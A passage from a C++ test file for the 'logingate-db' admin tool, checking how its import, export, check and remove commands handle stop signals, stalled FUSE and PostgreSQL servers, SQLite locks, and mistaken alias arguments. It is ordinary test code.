        // The first request, without an answer to which no other comes. The kernel's structure may
        // be shorter or longer than the one this was built with, so no more is copied than was
        // read and no more than fits. The version answered is the lower of the kernel's and 31.
        if (in.opcode == FUSE_INIT) {
            fuse_init_in init = {};
            std::memcpy(&init, request + sizeof in, std::min(sizeof init, size_t(n) - sizeof in));
            fuse_init_out answer = {};
            answer.major = FUSE_KERNEL_VERSION;
            answer.minor = std::min<uint32_t>(init.minor, 31);
            answer.max_readahead = init.max_readahead;
            answer.max_write = 4096;
            reply(in.unique, 0, &answer, sizeof answer);
        } else if (in.opcode == FUSE_LOOKUP) {
            (void)::write(report, "L", 1);   // and no answer
        } else if (in.opcode == FUSE_INTERRUPT) {
            // The lookup that was left open is answered now: `interrupt.unique` is the number of
            // the request to be given up, `in.unique` that of the interrupt itself. EINTR lets the
            // tool's open() return, and its signal is then acted on.
            fuse_interrupt_in interrupt;
            std::memcpy(&interrupt, request + sizeof in, sizeof interrupt);
            reply(interrupt.unique, -EINTR, nullptr, 0);
        } else if (in.opcode != FUSE_FORGET && in.opcode != FUSE_BATCH_FORGET) {
            // Other requests are answered with "not implemented", so that nothing but the lookup
            // can hang. The two kinds of FORGET are left out because the kernel expects no reply
            // to them.
            reply(in.unique, -ENOSYS, nullptr, 0);
        }
    }
    // Passes on the tool's own status, which the test compares with 128 plus the signal. 125
    // stands for a tool that was ended by a signal instead of exiting by itself.
    int status = 0;
    ::waitpid(tool, &status, 0);
    ::_exit(WIFEXITED(status) ? WEXITSTATUS(status) : 125);
}

// Reads `size` bytes from `fd` within a generous minute; false at its end or on a timeout.
bool readWithin(int fd, void *into, size_t size)
{
    // A single read is enough: what the child writes is a few bytes, which a pipe passes on in one
    // piece. At the end of the pipe read gives 0, which is not `size`, so a child that has ended
    // counts as a failure just as a timeout does.
    pollfd ready = {fd, POLLIN, 0};
    return ::poll(&ready, 1, 60000) == 1 && ::read(fd, into, size) == ssize_t(size);
}

// A stop signal while import waits in open(): the roster lies on a file system whose server
// does not answer (an O_NONBLOCK open waits there all the same). The tool ends with the
// signal's status and writes nothing, once the kernel gives up the open for it.
TEST(ImportStop, InAnOpenThatWaits)
{
    SqliteFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('kept', 'k', 1);");
    // Opened here and handed on through fork; the mount options name it by its number, which is
    // the same in the child. It closes when the tool is executed, so that the tool does not hold
    // an end of the file system that it waits for.
    const int fuse = ::open("/dev/fuse", O_RDWR | O_CLOEXEC);
    if (fuse < 0)
        GTEST_SKIP() << "no /dev/fuse here, for a file system that does not answer: " << std::strerror(errno);
    const QByteArray mount = QFile::encodeName(f.dir() + QStringLiteral("/stuck"));
    ASSERT_TRUE(QDir().mkpath(QFile::decodeName(mount)));
    const QByteArray options = "fd=" + QByteArray::number(fuse) + ",rootmode=40000,user_id=0,group_id=0";
    // Kept in variables because argv points into their bytes. All strings and the output file are
    // ready before the fork: the child of a threaded process may not allocate memory, as another
    // thread could have held the allocator's lock at that moment.
    const QByteArray program = LOGINGATE_DB, command = "import", roster = mount + "/roster.csv";
    char *const argv[] = {const_cast<char *>(program.constData()), const_cast<char *>(command.constData()),
                          const_cast<char *>(roster.constData()), nullptr};
    const QByteArray outPath = QFile::encodeName(f.dir() + QStringLiteral("/out.txt"));
    const int out = ::open(outPath.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
    // The child reports over this pipe. Its write end closes when the tool is executed, so the
    // helper child is its last holder, and the end of the pipe later means that this child has
    // ended.
    int report[2];
    ASSERT_EQ(::pipe2(report, O_CLOEXEC), 0);
    const pid_t child = ::fork();
    if (child == 0)
        stuckFileSystem(mount.constData(), options.constData(), fuse, argv, out, report[1]);
    ::close(fuse);
    ::close(out);
    ::close(report[1]);
    pid_t tool = -1;
    char lookup = 0;
    // First the tool's process number, then the letter that its lookup has arrived. If the
    // namespace could not be made, the child ends without writing, and the first read fails at
    // once, not after the minute.
    const bool started = readWithin(report[0], &tool, sizeof tool);
    const bool waits = started && readWithin(report[0], &lookup, 1) && lookup == 'L';
    if (waits) {
        // In the open, as /proc says, and held there by the file system.
        EXPECT_TRUE(waitUntilIn(tool, SYS_openat)) << waitingIn(tool).first;
        ::kill(tool, SIGTERM);
    }
    // The child ends with the tool; a tool that does not end is killed after a generous minute.
    char rest = 0;
    pollfd done = {report[0], POLLIN, 0};
    // Nothing more is written, so a read of 0 bytes is the sign that the child has ended, and with
    // it the tool. This works because the test has closed its own copy of the write end above;
    // otherwise the pipe would stay open.
    const bool ended = ::poll(&done, 1, 60000) == 1 && ::read(report[0], &rest, 1) == 0;
    // The tool is killed first and then its parent, so that neither is left behind. waitpid
    // follows in either case and takes the child's status, so that no dead process remains in the
    // table.
    if (!ended) {
        if (tool > 0)
            ::kill(tool, SIGKILL);
        ::kill(child, SIGKILL);
    }
    ::close(report[0]);
    int status = 0;
    ::waitpid(child, &status, 0);
    if (!started && WIFEXITED(status) && WEXITSTATUS(status) == 77)
        GTEST_SKIP() << "no mount namespace with a user-space file system can be made here";
    ASSERT_TRUE(waits);
    EXPECT_TRUE(ended) << "the tool did not end on SIGTERM";
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 128 + SIGTERM);
    QFile said(QFile::decodeName(outPath));
    ASSERT_TRUE(said.open(QIODevice::ReadOnly));
    EXPECT_TRUE(said.readAll().endsWith("logingate-db import: stopped by SIGTERM\nlogingate-db import: nothing was written\n"));
    EXPECT_EQ(lookUp(QStringLiteral("kept")), u"k");
}

// Runs the tests of AdminTest once for each driver, under names that begin with "Drivers/". The
// tests are put together when the program starts, so the ones defined further down in this file
// belong to it too.
INSTANTIATE_TEST_SUITE_P(Drivers, AdminTest, ::testing::ValuesIn(drivers));

// ---- a server that stops answering a write

std::unique_ptr<PgFixture> pgFixture()
{
    // DbFixture::make gives the general type, and the tests below need what PgFixture has besides.
    // The cast is sound because "postgresql" was asked for. Ownership passes from one pointer to
    // the other; a null pointer, for a missing server, stays null.
    auto f = DbFixture::make("postgresql");
    return std::unique_ptr<PgFixture>(static_cast<PgFixture *>(f.release()));
}

// A macro and not a function, as it has to declare `f` in the test itself and leave that test with
// a skip. The argument is the name that the fixture gets; it is a const unique_ptr, so the test
// uses it as a pointer and does not replace it.
#define REQUIRE_PG(f)                                                                              \
    const auto f = pgFixture();                                                                    \
    if (!f)                                                                                        \
    GTEST_SKIP() << "no test PostgreSQL server"

// Advisory locks are known by a number that all sessions of the database share, so two test runs
// with the same one would hold up each other. The mask keeps 31 bits, which makes the number
// positive in whatever integer type it is read.
std::string advisoryKey() { return std::to_string(std::random_device{}() & 0x7fffffff); }

// The connection lost while the server commits the import (a deferred trigger holds the COMMIT
// on a lock the test holds): the tool's own bound passes, or the server ends the session. The
// server may or may not have written it: the tool says that this is not known, names check,
// and exits with a status of its own, never with "nothing was written".
struct CutCommit
{
    // Becomes part of the test's name, and so may hold just letters, digits and underscores.
    const char *label;
    // The value for --wait, in seconds, as text. In one case it is short and runs out; in the
    // other it is far longer than the test, so that the server's part comes first.
    const char *wait;
    // Whether the test ends the import's session on the server, in place of letting the tool's own
    // time run out.
    bool terminated;
};

// Has no state of its own; it gives the test its parameter and a name under which the cases are
// listed. The fixture is made in the test, by REQUIRE_PG.
class CommitCut : public ::testing::TestWithParam<CutCommit>
{
};

TEST_P(CommitCut, WhetherWrittenIsNotKnown)
{
    const CutCommit &c = GetParam();
    REQUIRE_PG(f);
    const std::string key = advisoryKey();
    // The trigger is deferred, so it does not run with the INSERT but at the COMMIT, and there it
    // waits for a shared lock that the holder's exclusive one excludes. All rows have gone through
    // by then, and the commit is under way without an end.
    f->exec(UserTable + "CREATE FUNCTION held() RETURNS trigger LANGUAGE plpgsql AS"
                        " $$BEGIN PERFORM pg_advisory_xact_lock_shared(" + key + "); RETURN NULL; END$$;"
                        "CREATE CONSTRAINT TRIGGER held AFTER INSERT ON user_info DEFERRABLE INITIALLY DEFERRED"
                        " FOR EACH ROW EXECUTE FUNCTION held();");
    PgSession holder;
    holder.exec("SELECT pg_advisory_lock(" + key + ")");
    const QString file = writeFile(*f, QStringLiteral("u.csv"), "姓名,学生证号,等级\nalice,A-1,2\n");
    QProcess import;
    import.start(QStringLiteral(LOGINGATE_DB), {QStringLiteral("import"), file, QStringLiteral("--wait"), QString::fromLatin1(c.wait)});
    // Gives the process number of the server session that waits for the advisory lock. The query
    // below makes sure that it waits in its COMMIT: had the connection been lost any earlier, the
    // tool could say with certainty that nothing was written.
    const std::string pid = f->waitForAdvisoryWait();
    EXPECT_EQ(pgAdminExec("SELECT query FROM pg_stat_activity WHERE pid = " + pid), "COMMIT");
    if (c.terminated)
        pgAdminExec("SELECT pg_terminate_backend(" + pid + ")");
    ASSERT_TRUE(import.waitForFinished(60000));
    // Ends the session once more for the case in which the tool gave up by itself, as the server's
    // side still waits for the lock then. For the other case the session is already gone, and the
    // call does nothing.
    pgAdminExec("SELECT pg_terminate_backend(" + pid + ")");
    const QString err = QString::fromUtf8(import.readAllStandardError());
    // A status of its own, apart from 0 for written, 1 for failed and 2 for wrong usage, so that a
    // script can tell the doubtful case. "nothing was written" must not appear, for the server may
    // have completed the commit.
    EXPECT_EQ(import.exitCode(), 3) << err.toStdString();
    EXPECT_TRUE(err.contains(QStringLiteral("logingate-db import: whether the import was written is not known: "
                                            "\"logingate-db check book\" says how many rows user_info has")))
        << err.toStdString();
    EXPECT_FALSE(err.contains(QStringLiteral("nothing was written"))) << err.toStdString();
}

// With 1 second the tool's bound passes while the commit is still held. With 600 seconds it cannot
// pass within the test's minute, so the end must come from the server. The last argument takes the
// test's name from the label instead of a number.
INSTANTIATE_TEST_SUITE_P(Pg, CommitCut,
                         ::testing::Values(CutCommit{"the_tools_bound_passes", "1", false},
                                           CutCommit{"the_server_ends_the_session", "600", true}),
                         [](const auto &info) { return std::string(info.param.label); });

// A TCP forwarder on 127.0.0.1 to the test server, which the test can freeze: it then moves no
// more bytes and takes no more connections (its listening socket stays, so that a connection to
// it, as a cancel request's, is made and then hears nothing), as a host behind a firewall that
// drops everything. cut() closes every connection it forwards.
class Forwarder
{
public:
    // Binds to port 0, so that the system picks a free one, and asks for it with getsockname. The
    // pipe is there before the thread, and the thread starts last, since it uses the socket, the
    // pipe and the list at once.
    Forwarder(const std::string &host, int port) : m_host(host), m_serverPort(port)
    {
        m_listen = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        ::bind(m_listen, reinterpret_cast<sockaddr *>(&a), sizeof a);
        socklen_t length = sizeof a;
        ::getsockname(m_listen, reinterpret_cast<sockaddr *>(&a), &length);
        m_port = ntohs(a.sin_port);
        ::listen(m_listen, 16);
        EXPECT_EQ(::pipe2(m_wake, O_CLOEXEC), 0);
        m_thread = std::thread([this] { run(); });
    }
    ~Forwarder()
    {
        // The thread is told to stop and is joined before any descriptor is closed: until then it
        // may be waiting on them, and a number that is closed could be given to something else in
        // the meantime.
        command(Stop);
        m_thread.join();
        for (const auto &[a, b] : m_pairs) {
            ::close(a);
            ::close(b);
        }
        ::close(m_listen);
        ::close(m_wake[0]);
        ::close(m_wake[1]);
    }
    Forwarder(const Forwarder &) = delete;
    Forwarder &operator=(const Forwarder &) = delete;

    int port() const { return m_port; }
    void freeze() { command(Freeze); }
    void cut() { command(Cut); }

private:
    // Commands travel to the thread as single bytes through the pipe, which also wakes it from its
    // poll. So the list of connections is used by that thread alone while it runs and needs no
    // lock; the destructor touches it after the join.
    enum Command : char { Freeze = 'f', Cut = 'c', Stop = 's' };

    void command(Command c) { EXPECT_EQ(::write(m_wake[1], &c, 1), 1); }

    // A connection to the real server for each client that is accepted. On failure it gives -1,
    // and the caller closes the client's side, which then sees its connection end.
    int connectToServer() const
    {
        const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_port = htons(uint16_t(m_serverPort));
        ::inet_pton(AF_INET, m_host.c_str(), &a.sin_addr);
        if (::connect(fd, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0) {
            ::close(fd);
            return -1;
        }
        return fd;
    }

    void run()
    {
        bool frozen = false;
        for (;;) {
            // The list is built anew in each round: the pipe at 0, the listening socket at 1, then
            // two entries for each connection, the client's and the server's. When frozen, just
            // the pipe is in it, so that bytes and new connections stay with the kernel while
            // commands are still heard.
            std::vector<pollfd> fds = {{m_wake[0], POLLIN, 0}};
            if (!frozen) {
                fds.push_back({m_listen, POLLIN, 0});
                for (const auto &[a, b] : m_pairs) {
                    fds.push_back({a, POLLIN, 0});
                    fds.push_back({b, POLLIN, 0});
                }
            }
            if (::poll(fds.data(), fds.size(), -1) < 0)
                continue;
            // A command is dealt with alone, and the loop starts over, because it may have changed
            // the list that the other entries refer to. It also keeps the access to entry 1 below
            // within bounds: when frozen there is no such entry, and poll can then return for the
            // pipe alone.
            if (fds[0].revents) {
                char c = 0;
                if (::read(m_wake[0], &c, 1) != 1)
                    continue;
                if (c == Stop)
                    return;
                if (c == Freeze)
                    frozen = true;
                if (c == Cut) {
                    for (const auto &[a, b] : m_pairs) {
                        ::close(a);
                        ::close(b);
                    }
                    m_pairs.clear();
                }
                continue;
            }
            // accept is called when a connection waits, so it does not block. The new pair has no
            // entry in this round's list and is served from the next one on.
            if (fds[1].revents) {
                const int client = ::accept4(m_listen, nullptr, nullptr, SOCK_CLOEXEC);
                const int server = client < 0 ? -1 : connectToServer();
                if (server >= 0)
                    m_pairs.emplace_back(client, server);
                else if (client >= 0)
                    ::close(client);
            }
            for (size_t i = 2; i < fds.size(); ++i) {
                if (!fds[i].revents)
                    continue;
                // Entries 2 and 3 belong to pair 0, entries 4 and 5 to pair 1: entry 5 gives (5 -
                // 2) / 2 = 1, and being odd it is the server's side, whose bytes go to the client.
                const size_t pair = (i - 2) / 2;
                if (pair >= m_pairs.size())
                    break;
                const auto [a, b] = m_pairs[pair];
                const int from = i % 2 == 0 ? a : b, to = i % 2 == 0 ? b : a;
                char buffer[65536];
                const ssize_t n = ::read(from, buffer, sizeof buffer);
                // The end of either side, an error, or a send that did not take all of it closes
                // both. MSG_NOSIGNAL turns a broken connection into an error instead of a SIGPIPE
                // that would end the test program. Erasing a pair shifts those after it, so the
                // entries no longer match, and the round is broken off.
                if (n <= 0 || ::send(to, buffer, size_t(n), MSG_NOSIGNAL) != n) {
                    ::close(a);
                    ::close(b);
                    m_pairs.erase(m_pairs.begin() + std::ptrdiff_t(pair));
                    break;
                }
            }
        }
    }

    std::string m_host;
    int m_serverPort;
    int m_listen = -1;
    int m_port = 0;
    int m_wake[2] = {-1, -1};
    std::vector<std::pair<int, int>> m_pairs;   // client, server
    std::thread m_thread;
};

// An import of 1,000 records through a forwarder, paused at its 500th; then the forwarder stops
// passing anything on, and the tool is stopped with SIGINT. Returns how the tool ended and how
// long after the stop; the forwarder is cut and the server has let go of the import by then.
static std::pair<ToolRun, qint64> stopImportBehindAFrozenServer(PgFixture &f, int waitSeconds)
{
    f.exec(UserTable);
    // The alias is rewritten to go through the forwarder, while the test's own queries go to the
    // server directly. So the server can be out of the tool's reach and still be asked what has
    // become of the import.
    Forwarder forwarder(PgServer::primary().host, std::stoi(PgServer::port()));
    f.writeAliases(f.sectionWith(QStringLiteral("host = 127.0.0.1\nport = %1\n").arg(forwarder.port())));
    QByteArray csv = "姓名,学生证号,等级\n";
    for (int i = 0; i < 1000; ++i)
        csv += "u" + QByteArray::number(i) + ",n" + QByteArray::number(i) + ",1\n";
    const QString file = writeFile(f, QStringLiteral("u.csv"), csv);
    // Half of the 1,000 records are through when the tool stops: a transaction is open, and there
    // is something to be rolled back. The function returns a value, so a failed pause is noted
    // with ADD_FAILURE and an empty result, whose status does not match what the callers expect.
    PausedTool import({QStringLiteral("import"), file, QStringLiteral("--wait"), QString::number(waitSeconds)}, QStringLiteral("500"));
    if (!import.paused()) {
        ADD_FAILURE() << "the import did not pause at its 500th record";
        return {};
    }
    // Frozen while the tool stands still, and signalled after that, so that the tool has no chance
    // to reach the server in between. The clock starts before the signal, and the time measured
    // includes the tool's whole way out.
    forwarder.freeze();
    QElapsedTimer timer;
    timer.start();
    import.signal(SIGINT);
    import.resume();
    const ToolRun r = import.finish();
    const qint64 ms = timer.elapsed();
    // The server has not noticed anything up to now: to it the connection is just quiet. Cutting
    // it makes the server end the session and roll back, and the wait after it makes the count in
    // the callers final.
    forwarder.cut();
    f.waitUntilNoBackends();
    return {r, ms};
}

// A stop with the server out of reach (the import paused at a record, then every packet to the
// server dropped): the cancel request cannot get through, and the tool
// ends within --wait of the stop, plus a second, writing nothing.
TEST(ImportStop, WithTheServerOutOfReachEndsWithinTheWait)
{
    REQUIRE_PG(f);
    const auto [r, ms] = stopImportBehindAFrozenServer(*f, 8);
    EXPECT_EQ(r.status, 128 + SIGINT) << r.all().toStdString();
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: stopped by SIGINT\nlogingate-db import: nothing was written\n")))
        << r.err.toStdString();
    // 8 s from --wait and one more for the tool's own end. The table is counted over the
    // administrator's connection, with the schema written out, because that role does not have it
    // in its search path; the schema bears the name of the fixture's role.
    EXPECT_LE(ms, 8000 + 1000);
    // Once the server has let go of the import, which it rolls back, nothing is there.
    EXPECT_EQ(pgAdminExec("SELECT count(*) FROM " + f->role() + ".user_info"), "0");
}

// A stop while the server says nothing more (frozen, or behind a pooler that holds the statement),
// with a long --wait: nothing is kept, so the tool gives the connection up within a second of the
// stop, not at the end of --wait, and ends as the signal says, writing nothing.
TEST(ImportStop, WithTheServerFrozenGivesTheConnectionUpLongBeforeTheWait)
{
    REQUIRE_PG(f);
    // The same course with a --wait of 120 s. The bound of 60 s is no measure of the second that
    // the tool takes: it just tells giving up early from waiting to the end, with enough room for
    // a slow machine.
    const auto [r, ms] = stopImportBehindAFrozenServer(*f, 120);
    EXPECT_EQ(r.status, 128 + SIGINT) << r.all().toStdString();
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: stopped by SIGINT\nlogingate-db import: nothing was written\n")))
        << r.err.toStdString();
    // A wait for the whole --wait takes 120 s; the stop's second, even on a loaded machine, far less.
    EXPECT_LT(ms, 60000);
    EXPECT_EQ(pgAdminExec("SELECT count(*) FROM " + f->role() + ".user_info"), "0");
}

// A stop while the tool connects to a host that takes the connection and never answers: it ends
// at once, long before connect_timeout, writing nothing.
TEST(ImportStop, WhileConnectingEndsAtOnce)
{
    REQUIRE_PG(f);
    const QString roster = writeFile(*f, QStringLiteral("u.csv"), "姓名,学生证号,等级\nu1,n1,1\n");
    const QString exported = QDir(f->dir()).filePath(QStringLiteral("out.csv"));
    // Both commands connect before they do anything else that matters here, and both must end in
    // the same way, each under its own name. The export must not leave a file behind, which the
    // last line of the test looks for.
    for (const auto &[command, file] : {std::pair{QStringLiteral("import"), roster}, std::pair{QStringLiteral("export"), exported}}) {
        SCOPED_TRACE(command.toStdString());
        const SilentPort silent;
        // A timeout of 20 s, so that an end within the 3 s allowed below can come from the signal
        // alone. The port accepts the connection and then says nothing, which keeps the tool
        // waiting for the server's first words.
        f->writeAliases(f->sectionWith(QStringLiteral("host = 127.0.0.1\nport = %1\nconnect_timeout = 20\n").arg(silent.port())));
        QProcess tool;
        tool.start(QStringLiteral(LOGINGATE_DB), {command, file, QStringLiteral("--wait"), QStringLiteral("2")});
        ASSERT_TRUE(tool.waitForStarted());
        // The signal waits for the connection to be made. Sent earlier, it might meet the tool
        // while it reads its settings, which would be an easier case than the one meant here.
        ASSERT_TRUE(silent.waitForConnection(30000));
        QElapsedTimer timer;
        timer.start();
        ::kill(pid_t(tool.processId()), SIGINT);
        ASSERT_TRUE(tool.waitForFinished(30000));
        EXPECT_LE(timer.elapsed(), 2000 + 1000);
        const QString err = QString::fromUtf8(tool.readAllStandardError());
        EXPECT_EQ(tool.exitCode(), 128 + SIGINT) << err.toStdString();
        EXPECT_TRUE(err.endsWith(QStringLiteral("logingate-db %1: stopped by SIGINT\nlogingate-db %1: nothing was written\n").arg(command)))
            << err.toStdString();
    }
    EXPECT_FALSE(QFileInfo::exists(exported));
}

// ---- messages that point the right way

// Another program, the sqlite3 shell, holds a lock on the database until the test lets it go: it
// takes the lock, says "locked", and then waits for its next command.
class SqliteLockHolder
{
public:
    SqliteLockHolder(const QString &db, const QString &take)
    {
        m_process.start(QStringLiteral("sqlite3"), {QStringLiteral("-batch"), db});
        m_process.waitForStarted();
        // The shell's own .timeout lets it wait for a lock rather than fail at once, and .bail
        // ends it if the statement fails all the same. "locked" is printed by a child process, so
        // it arrives without delay when the lock is held, and locked() stays false when it is not.
        m_process.write((QStringLiteral(".timeout 30000\n.bail on\n%1\n.shell echo locked\n").arg(take)).toUtf8());
        m_process.waitForBytesWritten();
        while (!m_locked && (m_process.canReadLine() || m_process.waitForReadyRead(30000)))
            m_locked = m_process.readLine().trimmed() == "locked";
    }
    ~SqliteLockHolder()
    {
        m_process.closeWriteChannel();
        if (!m_process.waitForFinished(10000)) {
            m_process.kill();
            m_process.waitForFinished(5000);
        }
    }
    bool locked() const { return m_locked; }

private:
    QProcess m_process;
    bool m_locked = false;
};

// A lock another program holds past connect_timeout is told as a reader's or a writer's, with
// what to do about it, by the commands that meet it; never as a damaged file.
TEST(AdminTool, ALockIsToldAsAReadersOrAWriters)
{
    const QString writing = QStringLiteral("another program was writing it for all of the 1 s that connect_timeout allows");
    const QString reading = QStringLiteral("a program is reading it, and did not finish within the 1 s that connect_timeout allows");
    const QString writerHint = QStringLiteral("hint: the file is not damaged: another program is writing ");
    const QString readerHint = QStringLiteral("hint: the file is not damaged: other programs read ");
    struct Case
    {
        const char *label;
        QString take;
        QStringList args;
        QString says, hint;
    };
    // The kind of lock suits the command. check just reads, so it takes an exclusive lock to stop
    // it; remove writes, and a pending writer is enough. The import is held up by a reader when it
    // wants to commit. The commands therefore meet the lock at different points and must still
    // describe it in the same terms.
    const std::vector<Case> cases = {
        {"check, under a writer", QStringLiteral("BEGIN EXCLUSIVE;"), {QStringLiteral("check")}, writing, writerHint},
        {"remove, under a writer", QStringLiteral("BEGIN IMMEDIATE;"), {QStringLiteral("remove"), QStringLiteral("alice")}, writing,
         writerHint},
        {"import, under a reader", QStringLiteral("BEGIN; SELECT count(*) FROM user_info;"),
         {QStringLiteral("import"), QStringLiteral("roster.csv")}, reading, readerHint},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        SqliteFixture f;
        f.exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', 2);");
        f.writeAliases(f.section() + QStringLiteral("connect_timeout = 1\n"));
        writeFile(f, QStringLiteral("roster.csv"), "姓名,学生证号,等级\nbob,Bob-77,5\n");
        QStringList args = c.args;
        // The table of cases is made before the fixtures, so a roster's folder is not known there.
        // The bare name is replaced by the full path once the fixture of this round exists.
        if (args.size() > 1 && args[1] == u"roster.csv")
            args[1] = f.dir() + QStringLiteral("/roster.csv");
        // Declared outside the block so that it outlasts the lock. The lookups at the end need the
        // database free: under BEGIN EXCLUSIVE they could not read it.
        ToolRun r;
        {
            SqliteLockHolder lock(f.dbPath(), c.take);
            ASSERT_TRUE(lock.locked());
            r = tool(args);
        }
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        EXPECT_TRUE(r.all().contains(QStringLiteral("the database %1 is locked: ").arg(f.dbPath()) + c.says)) << r.all().toStdString();
        EXPECT_TRUE(r.all().contains(c.hint + f.dbPath())) << r.all().toStdString();
        // The advice has to lead to the program that holds the file: fuser lists the processes
        // that have it open. Advice to restore a backup would be harmful here, as it would replace
        // a sound database.
        EXPECT_TRUE(r.all().contains(QStringLiteral("fuser -v %1").arg(f.dbPath()))) << r.all().toStdString();
        EXPECT_FALSE(r.all().contains(QStringLiteral("restore it from a backup"))) << r.all().toStdString();
        EXPECT_EQ(lookUp(QStringLiteral("alice")), u"Pass01");
        EXPECT_EQ(lookUp(QStringLiteral("bob")), u"(none)");
    }
}

// check of an alias that is not the gate's says so, whatever it finds; a misspelt one is offered
// the alias it is near.
TEST(AdminTool, CheckOfAnotherAliasSaysTheGateReadsBook)
{
    SqliteFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', 2);");
    // book_admin leads to the same file as book, and is therefore healthy. empty_admin names a
    // file of its own, which the next line creates with 0 bytes: a database that opens but has no
    // table. Both are in the fixture's folder, from which the relative paths are read.
    f.writeAliases(f.section() + QStringLiteral("[book_admin]\ndriver = sqlite\npath = book.db\n[empty_admin]\ndriver = sqlite\n"
                                                "path = empty.db\n"));
    QFile(f.dir() + QStringLiteral("/empty.db")).open(QIODevice::WriteOnly);
    struct Case
    {
        const char *alias;
        int status;
        QStringList says;
    };
    const QString gate = QStringLiteral(" (not the login gate's: it reads the alias book)");
    // Each result has to make plain that it is not about the gate. The healthy alias gets the
    // remark in its alias line, and the faulty ones also in the result. For the misspelt one the
    // file's sections are listed and the nearest is offered. None may say that the gate refuses
    // every user, for book itself is in order.
    const std::vector<Case> cases = {
        {"book_admin", 0, {QStringLiteral("alias     book_admin, driver sqlite") + gate, QStringLiteral("result: healthy")}},
        {"empty_admin", 1,
         {QStringLiteral("alias     empty_admin, driver sqlite") + gate,
          QStringLiteral("result: a problem: alias empty_admin cannot be used; the login gate reads the alias book, not this "
                         "one, and \"logingate-db check\" says what it sees\n")}},
        {"book_admn", 1,
         {QStringLiteral("unknown alias \"book_admn\" (aliases are case-sensitive; the file has [book], [book_admin], "
                         "[empty_admin]; did you mean book_admin?)"),
          QStringLiteral("result: a problem: alias book_admn cannot be read; the login gate reads the alias book")}},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.alias);
        const ToolRun r = tool({QStringLiteral("check"), QString::fromLatin1(c.alias)});
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        for (const QString &line : c.says)
            EXPECT_TRUE(r.out.contains(line)) << line.toStdString() << "\n" << r.out.toStdString();
        EXPECT_FALSE(r.out.contains(QStringLiteral("refuses every user"))) << r.out.toStdString();
    }
}

// A last "name" that is an alias of the settings file, given where --alias belongs, is said to be
// one; a name that is no alias gets the usual hint.
TEST(AdminTool, RemoveOffersAliasForAnAliasGivenAsAName)
{
    SqliteFixture f;
    f.exec(UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', 2);");
    f.writeAliases(f.section() + QStringLiteral("[book_admin]\ndriver = sqlite\npath = book.db\n"));
    // In both cases alice exists and the last name does not, so nothing may be removed. The
    // difference is in the hint: where the settings file has a section of that name, the user most
    // likely meant it as the alias, as the other commands take it as a last argument.
    const std::vector<std::pair<QString, QString>> cases = {
        {QStringLiteral("book_admin"),
         QStringLiteral("logingate-db remove: hint: \"book_admin\" is the name of an alias of %1, not of a user: remove takes "
                        "the alias with --alias (logingate-db remove NAME... --alias book_admin)\n")
             .arg(f.aliasesFile())},
        {QStringLiteral("bob"), QStringLiteral("logingate-db remove: hint: a name is matched exactly")},
    };
    for (const auto &[last, hint] : cases) {
        SCOPED_TRACE(last.toStdString());
        const ToolRun r = tool({QStringLiteral("remove"), QStringLiteral("alice"), last});
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        EXPECT_TRUE(r.err.contains(QStringLiteral("1 of the 2 names is not in user_info"))) << r.err.toStdString();
        EXPECT_TRUE(r.err.contains(hint)) << r.err.toStdString();
        EXPECT_EQ(lookUp(QStringLiteral("alice")), u"Pass01");
    }
    // The form that the hint recommends is then carried out and works. It goes through book_admin,
    // which has the same database file as book, so the lookup through the gate's alias finds alice
    // gone.
    EXPECT_EQ(tool({QStringLiteral("remove"), QStringLiteral("alice"), QStringLiteral("--alias"), QStringLiteral("book_admin")}).status, 0);
    EXPECT_EQ(lookUp(QStringLiteral("alice")), u"(none)");
}

// A server that is down, nothing listening at its port: each command says so, with the host and
// port, rather than a hint of passwords or pg_hba.conf; and remove, given an alias where a name
// goes, says that too though it could not connect.
TEST(AdminTool, NothingListeningIsSaidSo)
{
    SqliteFixture f;
    // A port at which nothing accepts connections, so the attempt is refused at once. The long
    // connect_timeout of 30 s in the settings below does not come into play; the refusal itself
    // must be recognised as its own case.
    const SilentPort closed(false);
    const QString where = QStringLiteral("driver = postgresql\nhost = 127.0.0.1\nport = %1\ndbname = library\nuser = gate\n"
                                         "sslmode = disable\nconnect_timeout = 30\n")
                              .arg(closed.port());
    f.writeAliases(QStringLiteral("[book]\n") + where + QStringLiteral("\n[book_admin]\n") + where);
    const QString roster = writeFile(f, QStringLiteral("r.csv"), "姓名,学生证号,等级\nbob,B-1,1\n");
    const QString down = QStringLiteral("hint: nothing listens at 127.0.0.1 port %1: the connection was refused before any "
                                        "server answered")
                             .arg(closed.port());
    const QString alias = QStringLiteral("hint: \"book_admin\" is the name of an alias of %1, not of a user: remove takes the "
                                         "alias with --alias (logingate-db remove NAME... --alias book_admin)\n")
                              .arg(f.aliasesFile());
    // The fourth is the one in which an alias stands where a name belongs. Whether it is one can
    // be seen from the settings alone, so the remark must come although the server could not be
    // asked about the names. The fifth has an ordinary name in its place, and there the remark
    // must be missing.
    const struct
    {
        QStringList args;
        bool aliasHint;
    } cases[] = {
        {{QStringLiteral("check")}, false},
        {{QStringLiteral("import"), roster}, false},
        {{QStringLiteral("why"), QStringLiteral("bob")}, false},
        {{QStringLiteral("remove"), QStringLiteral("bob"), QStringLiteral("book_admin")}, true},
        {{QStringLiteral("remove"), QStringLiteral("bob"), QStringLiteral("carol")}, false},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.args.join(u' ').toStdString());
        const ToolRun r = tool(c.args);
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
